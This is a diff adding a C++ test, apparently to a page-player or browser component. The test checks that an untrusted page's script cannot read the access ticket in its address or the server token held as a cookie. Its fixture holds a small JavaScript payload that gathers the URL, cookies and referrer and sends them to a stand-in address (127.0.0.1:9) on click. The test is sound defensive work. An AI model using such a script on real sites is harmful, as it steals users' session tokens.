@@ -265,3 +265,42 @@ TEST_F(pagesPlayTest, aJavascriptLinkOfAReceivedProjectCannotSendTheFolderAway) 
 }
 
 }  // namespace
+
+namespace {
+
+// A page from someone else that, when clicked, hands on what it can learn of its own address and
+// cookies: in its title, to a window it opens and to another address it goes to. The browser
+// was given the address with a ticket and holds the server's token as a cookie, and the page and
+// its script load with them; none of what the page hands on holds either.
+TEST_F(pagesPlayTest, aPageCannotReadTheAddressItWasOpenedWithNorTheToken) {
+    ASSERT_TRUE(kvutil::saveFile(work + "reader1.html",
+                                 "<HTML><HEAD><TITLE>not run</TITLE><SCRIPT src=\"reader1.js\"></SCRIPT></HEAD><BODY>"
+                                 "<div onclick=\"send()\" style=\"width:900px;height:500px;background:#00f\">x</div>"
+                                 "</BODY></HTML>"));
+    ASSERT_TRUE(kvutil::saveFile(
+        work + "reader1.js",
+        "var seen = [location.href, document.URL, document.cookie, document.referrer, history.length,\n"
+        "            performance.getEntriesByType('navigation').map(function (e) { return e.name; })].join(' ');\n"
+        "document.title = 'ran ' + seen;\n"
+        "function send() {\n"
+        "  window.open(location.href + '#' + encodeURIComponent(seen));\n"
+        "  location = 'http://127.0.0.1:9/?' + encodeURIComponent(seen + ' ' + document.cookie);\n"
+        "}\n"));
+    const std::optional<std::string> page = server.address(work, "reader1.html");
+    ASSERT_TRUE(page);
+    const std::string ticket = page->substr(page->find('/', 7) + 1, 32);
+
+    const PlayResult r = open(*page, {PlayStep::wait(500), PlayStep::click(400, 250), PlayStep::wait(500)});
+    EXPECT_TRUE(r.errors.empty()) << r.describe();
+    EXPECT_TRUE(r.title.starts_with("ran http://127.0.0.1:" + std::to_string(server.port()) + "/0/reader1.html"))
+        << r.title;
+    EXPECT_EQ(r.title.find(ticket), std::string::npos) << r.title;
+    EXPECT_EQ(r.title.find(server.token()), std::string::npos) << r.title;
+    ASSERT_EQ(r.opened.size(), 2u) << r.describe();
+    for (const OpenedUrl& o : r.opened) {
+        EXPECT_EQ(o.url.find(ticket), std::string::npos) << o.url;
+        EXPECT_EQ(o.url.find(server.token()), std::string::npos) << o.url;
+    }
+}
+
+}  // namespace
